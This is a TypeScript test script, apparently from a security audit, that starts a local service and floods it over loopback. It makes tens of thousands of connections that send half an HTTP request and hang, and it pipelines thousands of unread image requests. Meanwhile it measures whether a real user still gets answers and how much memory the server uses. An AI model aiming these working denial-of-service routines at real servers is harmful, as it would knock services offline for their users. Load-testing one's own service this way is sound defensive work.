// Connections that try to hold the server (`npx tsx server/attacks/connections.ts MODE`):
//   idle    340 addresses x 64 connections with half-sent heads, opened again as they are closed, for
//           30 s, from 4 client processes (21,760 sockets: more than the server's 20,000 open files);
//           a real user asks for the ads every 500 ms meanwhile (Found 7)
//   unread  1,280 connections (20 addresses x 64) each pipeline 1,000 requests for a picture and never
//           read the answers, for 30 s; a real user meanwhile and after they leave; the server's
//           resident memory (Found 10)
import { spawn } from 'node:child_process';
import { realUser, residentMb, send, sleep, startService, USER } from './fair-lib.js';

const mode = process.argv[2] ?? 'idle';
const service = await startService();
const { port } = service;
const ok = (a: { status: number }) => a.status === 200;
const ads = () => send(port, USER, 'GET', '/api/v1/ads/kelvo-ads', undefined, 5000);

// One client process: its addresses x 64 sockets, each sending `payload` and then nothing (or, with
// `again`, opened again when closed) until the end.
const CLIENT = `
const net = require('node:net');
const [port, first, count, seconds, again, paused] = process.argv.slice(1).map(Number);
const payload = Buffer.from(process.env.PAYLOAD, 'base64');
const address = (n) => '127.20.' + Math.floor(n / 250) + '.' + ((n % 250) + 1);
const ends = Date.now() + seconds * 1000;
let opened = 0, closed = 0;
function open(n) {
  if (Date.now() > ends) return;
  opened++;
  const s = net.connect({ port, host: '127.0.0.1', localAddress: address(n) }, () => s.write(payload));
  if (paused) s.pause();
  s.on('error', () => {});
  s.on('close', () => { closed++; if (again) setTimeout(() => open(n), 50); });
  sockets.push(s);
}
const sockets = [];
for (let n = first; n < first + count; n++) for (let k = 0; k < 64; k++) open(n);
setTimeout(() => { for (const s of sockets) s.destroy(); console.log(JSON.stringify({ opened, closed })); process.exit(0); }, seconds * 1000);
`;

function clients(addresses: number, processes: number, payload: string, again: boolean, paused: boolean) {
  const each = Math.ceil(addresses / processes);
  return Promise.all(
    Array.from({ length: processes }, (_, i) => {
      const child = spawn(
        process.execPath,
        [
          '-e',
          CLIENT,
          String(port),
          String(i * each),
          String(Math.min(each, addresses - i * each)),
          '30',
          again ? '1' : '0',
          paused ? '1' : '0',
        ],
        {
          env: { ...process.env, PAYLOAD: Buffer.from(payload).toString('base64') },
          stdio: ['ignore', 'pipe', 'inherit'],
        },
      );
      let out = '';
      child.stdout!.on('data', (d) => {
        out += d;
      });
      return new Promise<string>((resolve) => child.once('exit', () => resolve(out.trim())));
    }),
  );
}

try {
  if (mode === 'idle') {
    const attack = clients(
      340,
      4,
      `GET /api/v1/ads/kelvo-ads HTTP/1.1\r\nHost: 127.0.0.1:${port}\r\n`,
      true,
      false,
    );
    await sleep(2000);
    const user = await realUser(ads, 500, attack, ok);
    console.log(JSON.stringify({ mode, attackers: await attack, user }));
  } else if (mode === 'unread') {
    const list = JSON.parse((await send(port, USER, 'GET', '/api/v1/events/lists/null')).body) as {
      img?: string;
      image?: string;
    }[];
    const url = new URL(
      String(Object.values(list[0] ?? {}).find((v) => typeof v === 'string' && v.includes('/pictures/'))),
    );
    const ask = `GET ${url.pathname} HTTP/1.1\r\nHost: 127.0.0.1:${port}\r\n\r\n`;
    const before = residentMb(service.pid);
    let peak = before;
    const sampler = setInterval(() => {
      peak = Math.max(peak, residentMb(service.pid));
    }, 100);
    const attack = clients(20, 2, ask.repeat(1000), false, true);
    const during = await realUser(ads, 500, attack, ok);
    const left = Date.now();
    // After the attackers left: how long until the user is answered again.
    let answeredAfterMs = -1;
    while (Date.now() - left < 120_000) {
      const a = await ads();
      if (a.status === 200) {
        answeredAfterMs = Date.now() - left;
        break;
      }
    }
    const after = await realUser(ads, 500, sleep(5000), ok);
    clearInterval(sampler);
    console.log(
      JSON.stringify({
        mode,
        picture: url.pathname,
        residentMb: {
          before: Math.round(before),
          peak: Math.round(peak),
          end: Math.round(residentMb(service.pid)),
        },
        attackers: await attack,
        during,
        answeredAfterMs,
        after,
        serverRunning: service.child.exitCode === null,
        serverSaid: service.lines.filter((l) => /heap|memory|Error/i.test(l)).slice(-3),
      }),
    );
  }
} finally {
  await service.stop();
}
